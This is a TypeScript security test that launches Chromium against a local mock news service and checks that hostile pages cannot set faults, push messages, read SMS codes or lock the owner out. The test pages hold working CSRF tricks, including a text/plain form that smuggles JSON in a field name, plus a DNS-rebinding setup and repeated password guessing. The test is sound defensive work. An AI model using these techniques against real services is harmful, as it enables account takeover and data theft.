// A hostile neighbour on the same machine: pages of other loopback origins in Chromium, one of them
// under a name that comes to point at the service, and a client that tries to lock the owner out.
import assert from 'node:assert/strict';
import { createServer, request as forward, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, test } from 'node:test';
import type { Browser } from 'playwright-core';
import { launchChromium } from '../../scripts/machine.mjs';
import { API, collectText, DEMO, newUuid, signedInDevice, signIn, startTestService, type TestService } from './helpers';

/**
 * The hostile server recognises this name in the Host header, and the browser is launched with a
 * rule that resolves it to that server.
 */
const REBOUND = 'rebind.test';

let service: TestService;
let browser: Browser;
let hostile: Server;
let hostileOrigin: string;
const reports: Record<string, unknown>[] = [];

/** The page another origin serves: it tries each hole and tells its own server what it got. */
const crossOriginPage = (
  svc: string,
  today: string,
  reader: string,
  key: string,
) => `<!doctype html><meta charset="utf-8"><body>
<iframe name="sink"></iframe>
<script>
const SVC = ${JSON.stringify(svc)};
const tryRead = async (name, url, init) => {
  try {
    const response = await fetch(url, init);
    return [name, 'read ' + response.status + ' ' + (await response.text())];
  } catch (error) {
    return [name, 'blocked ' + error.name];
  }
};
const image = (url) => new Promise((resolve) => { const i = new Image(); i.onload = i.onerror = resolve; i.src = url; });
(async () => {
  // Faults and a push by addresses a picture can carry, by POSTs a page may send without asking, by a form.
  await image(SVC + '/dev/fault?endpoint=getStoriesCat_dailynews.asp&status=500');
  await image(SVC + '/dev/push/send?player=all&title=hostile-img');
  const plain = (body) => ({ method: 'POST', mode: 'no-cors', headers: { 'content-type': 'text/plain' }, body: JSON.stringify(body) });
  await fetch(SVC + '/dev/fault', plain({ endpoint: 'logout.asp', status: '500' })).catch(() => {});
  await fetch(SVC + '/dev/push/send', plain({ player: 'all', title: 'hostile-post' })).catch(() => {});
  const form = document.createElement('form');
  form.method = 'POST'; form.action = SVC + '/dev/fault'; form.enctype = 'text/plain'; form.target = 'sink';
  const field = document.createElement('input');
  field.name = '{"endpoint":"auth1.asp","status":"500","x":"'; field.value = '"}';
  form.append(field); document.body.append(form);
  const posted = new Promise((resolve) => (document.querySelector('iframe').onload = resolve));
  form.submit();
  await Promise.race([posted, new Promise((resolve) => setTimeout(resolve, 3000))]);
  // Reads: the SMS codes, the daily news, a push registration, a fault set by a full request.
  const results = Object.fromEntries(await Promise.all([
    tryRead('sms', SVC + '/dev/sms'),
    tryRead('daily', SVC + '${API}/getStoriesCat_dailynews.asp?uuid=${newUuid()}&d=${today}&ver=1.00'),
    tryRead('register', SVC + '/push/register?player='),
    tryRead('fault', SVC + '/dev/fault', { method: 'POST', headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ endpoint: 'getMyfavorite.asp', status: 500 }) }),
    tryRead('send', SVC + '/dev/push/send', { method: 'POST', headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ player: 'all', title: 'hostile-fetch' }) }),
  ]));
  // Wrong passwords for the owner's account, as pictures from fresh device ids.
  for (let i = 0; i < 20; i++) {
    const uuid = Array.from(crypto.getRandomValues(new Uint8Array(16)), (b) => b.toString(16).padStart(2, '0')).join('').toUpperCase();
    await image(SVC + '${API}/auth1.asp?uuid=' + uuid + '&id=' + encodeURIComponent(${JSON.stringify(DEMO.email)}) + '&pw=guess' + i + '&ver=1.00');
  }
  // A harmless write the service allows anyone, to show the page's requests did reach it.
  await image(SVC + '${API}/insert_newsread.asp?uuid=${reader}&ct=F&news_key=${key}&ver=1.00');
  await fetch('/report', { method: 'POST', body: JSON.stringify({ page: 'cross-origin', ...results }) });
})();
</script>`;

/** The page whose name now points at the service: the browser takes the service for its own origin. */
const reboundPage = () => `<!doctype html><meta charset="utf-8"><script>
const attempt = async (name, url, init) => {
  try {
    const response = await fetch(url, init);
    return [name, response.status + ' ' + (await response.text()).slice(0, 300)];
  } catch (error) {
    return [name, 'blocked ' + error.name];
  }
};
const json = (body) => ({ method: 'POST', headers: { 'content-type': 'application/json' }, body: JSON.stringify(body) });
(async () => {
  const results = Object.fromEntries(await Promise.all([
    attempt('sms', '/dev/sms'),
    attempt('fault', '/dev/fault', json({ endpoint: 'ajax4collect.asp', status: 500 })),
    attempt('send', '/dev/push/send', json({ player: 'all', title: 'hostile-rebound' })),
    attempt('register', '/push/register?player='),
    // The service's own page answers anyone: the page's requests reach the service.
    attempt('control', '/mservice/myPwd.asp?svc_type=QZM'),
  ]));
  await fetch('/report', { method: 'POST', body: JSON.stringify({ page: 'rebound', ...results }) });
})();
</script>`;

/** A stream of the push stand-in, as the owner's open app holds it; collects what arrives. */
async function openStream(): Promise<{ text: () => string; close: () => void }> {
  // The stream is opened for a player identifier, so one has to be registered first; an empty
  // player asks for it.
  const { playerId } = (await service.get('/push/register?player=')).json as { playerId: string };
  const controller = new AbortController();
  // fetch resolves when the headers arrive, so the stream is already open when this function
  // returns and later pushes can be seen in it. Aborting ends the reading loop in collectText(),
  // which swallows the error.
  const response = await fetch(`${service.url}/push/stream?player=${playerId}`, { signal: controller.signal });
  const { text } = collectText(response);
  return { text, close: () => controller.abort() };
}

async function waitForReports(count: number): Promise<void> {
  // Polls every 100 ms, at most 300 times, so a page has about 30 seconds to report.
  for (let i = 0; i < 300 && reports.length < count; i++) await new Promise((r) => setTimeout(r, 100));
  // Equality also catches a surplus report, which would upset the reading of reports by position
  // later on.
  assert.equal(reports.length, count, `reports: ${JSON.stringify(reports)}`);
}

before(async () => {
  // The service starts first because the hostile server forwards to its port, and the browser
  // starts last because its resolver rule needs the hostile server's address.
  service = await startTestService({ faults: true });
  const { port: servicePort } = new URL(service.url);
  // One server plays every hostile role. Reports and pages are matched before forwarding, so the
  // rebound page can still load and report here while its other requests go on to the service.
  hostile = createServer((request, response) => {
    // The Host header carries the port, as in rebind.test:41234, hence the colon in the prefix.
    const rebound = (request.headers.host ?? '').startsWith(`${REBOUND}:`);
    if (request.method === 'POST' && request.url === '/report') {
      let body = '';
      request.on('data', (chunk) => (body += chunk));
      request.on('end', () => {
        reports.push(JSON.parse(body));
        response.end();
      });
    } else if (request.url?.startsWith('/?')) {
      // The request holds only a path, so a base is needed to parse it; its host is not used.
      const query = new URL(request.url, 'http://x').searchParams;
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      response.end(
        rebound
          ? reboundPage()
          : crossOriginPage(service.url, service.today, query.get('reader') ?? '', query.get('key') ?? ''),
      );
    } else if (rebound) {
      // Once the name points at the service, the browser's requests reach it just as they are sent.
      const onward = forward(
        { host: '127.0.0.1', port: servicePort, method: request.method, path: request.url, headers: request.headers },
        (answer) => {
          // Status and headers pass through untouched, so a 403 from the service reaches the page
          // as a 403.
          response.writeHead(answer.statusCode ?? 502, answer.headers);
          answer.pipe(response);
        },
      );
      // Dropping the connection makes the page's fetch fail and be reported as blocked, where the
      // test expects a 403; without this the page could wait for an answer that never comes.
      onward.on('error', () => response.destroy());
      // Piping also ends the onward request, which a GET without a body needs just as much as a
      // POST.
      request.pipe(onward);
    } else {
      response.writeHead(404).end();
    }
  });
  // Another loopback address where the system has one, else another port.
  await new Promise<void>((resolve) => {
    // Registered before the first listen so that its failure is caught. Both attempts resolve the
    // same promise, and port 0 lets the system choose a free port.
    hostile.once('error', () => hostile.listen(0, '127.0.0.1', resolve));
    hostile.listen(0, '127.0.0.2', resolve);
  });
  // The address and port are known only once the server is listening.
  const { address, port } = hostile.address() as AddressInfo;
  hostileOrigin = `http://${address}:${port}`;
  // The rule changes only the address behind the name; the port still comes from the URL that is
  // opened.
  browser = await launchChromium([`--host-resolver-rules=MAP ${REBOUND} ${address}`]);
});
after(async () => {
  // Optional calls, because this hook may run after a start that failed halfway, and the parts
  // that did start should still be closed.
  await browser?.close();
  hostile?.close();
  await service?.stop();
});

test('pages of other origins cannot set faults, read the codes, push or read the news, and guesses do not keep the owner out', async () => {
  // Signing in also puts at least one code in the outbox, so the later search for leaked codes has
  // something to look for.
  const owner = await signedInDevice(service);
  // Opened before any page loads, so that a push sent by one of them would show up here.
  const stream = await openStream();
  // This device never signs in; it exists only to carry the read mark that proves the first page's
  // requests arrived.
  const reader = newUuid();
  const daily = await service.call('getStoriesCat_dailynews.asp', { uuid: owner, d: service.today, ver: '1.00' });
  const key = daily.json.stories[0].news[0].newskey as string;

  const context = await browser.newContext();
  try {
    const crossOrigin = await context.newPage();
    // The address hands the reader and the news key to the server, which writes them into the
    // page's script.
    await crossOrigin.goto(`${hostileOrigin}/?reader=${reader}&key=${key}`);
    // Navigation can finish while the script is still working, so the report is the sign that it
    // is done. Waiting before the second page opens also fixes the order of the reports.
    await waitForReports(1);
    const rebound = await context.newPage();
    // The path must begin with "/?" to be given the page; anything else under this name is
    // forwarded to the service.
    await rebound.goto(`http://${REBOUND}:${new URL(hostileOrigin).port}/?rebound`);
    await waitForReports(2);
  } finally {
    await context.close();
  }

  // A client on the same machine tries the lock-out from fresh device ids, through both steps.
  for (let i = 0; i < 40; i++) {
    // A new identifier for each round, as in the page's 20 picture requests, so 60 devices in all
    // guess at the account. The replies are not checked here; what counts is that the owner can
    // still sign in at the end.
    const uuid = newUuid();
    await service.call('auth1.asp', { uuid, id: DEMO.email, pw: `guess ${i}`, ver: '1.00' });
    await service.call('auth2.asp', {
      id: DEMO.email,
      pw: `guess ${i}`,
      token: 'null',
      playerid: 'null',
      smskey: '000000',
      uuid,
      ver: '1.00',
    });
  }

  // The cross-origin page reported first and the rebound page second, as the two waits ensure.
  const [cross, rebound] = reports as Record<string, string>[];
  const codes = service.outbox.messages().map((m) => m.code);
  for (const report of [cross, rebound]) {
    // The whole report is searched as text, so a code is found under whichever entry it came back.
    const text = JSON.stringify(report);
    assert.ok(!codes.some((code) => text.includes(code)), `a code reached the page: ${text}`);
  }
  // The page writes "blocked" when its fetch is rejected, so these entries show that the browser
  // gave it nothing to read.
  for (const name of ['sms', 'daily', 'register', 'fault', 'send'])
    assert.match(cross![name]!, /^blocked /, `${name}: ${cross![name]}`);
  // For this page the service counts as the same origin and the browser lets it read the answers,
  // so the refusal has to come from the service itself.
  for (const name of ['sms', 'fault', 'send', 'register'])
    assert.match(rebound![name]!, /^403 /, `${name}: ${rebound![name]}`);
  // Shows that forwarding works, so the 403 answers above are not the result of a broken route.
  assert.match(rebound!.control!, /^200 /);

  // The page's requests reached the service: the harmless read it sent was recorded.
  const seen = await service.call('getStoriesCat_dailynews.asp', { uuid: reader, d: service.today, ver: '1.00' });
  // Without this mark, the checks that nothing happened would also pass if the page's requests had
  // never arrived.
  assert.equal(seen.json.stories[0].news[0].isread, 'Y');
  // No fault took hold and nothing was pushed.
  for (const [endpoint, query] of [
    ['getStoriesCat_dailynews.asp', { uuid: newUuid(), d: service.today, ver: '1.00' }],
    ['getMyfavorite.asp', { uuid: newUuid(), d: service.today, page: '0', ver: '1.00' }],
    ['ajax4collect.asp', { uuid: newUuid(), act_type: 'I', news_key: key, ver: '1.00' }],
    ['logout.asp', { uuid: newUuid(), ver: '1.00' }],
  ] as const) {
    // These are four of the five endpoints the pages tried to make fail with status 500. The
    // fifth, auth1.asp, is covered by the sign-in below.
    const reply = await service.call(endpoint, query);
    assert.equal(reply.status, 200, endpoint);
    assert.ok(reply.json, endpoint);
  }
  // Each title the pages tried to push starts with "hostile", so one pattern covers them all.
  assert.doesNotMatch(stream.text(), /hostile/);
  stream.close();

  // The owner signs in again on the same device, both steps, and a stranger with the password does not.
  await service.call('logout.asp', { uuid: owner, ver: '1.00' });
  // signIn() throws if either step is refused, so it serves as the assertion. Signing out first
  // makes this a real sign-in and not a repeat on a device that is still signed in.
  await signIn(service, owner);
  // The address and password are right and only the device identifier is new, so the refusal
  // cannot be put down to wrong credentials.
  const stranger = await service.call('auth1.asp', { uuid: newUuid(), id: DEMO.email, pw: DEMO.password, ver: '1.00' });
  assert.equal(stranger.json.result, '0');
});
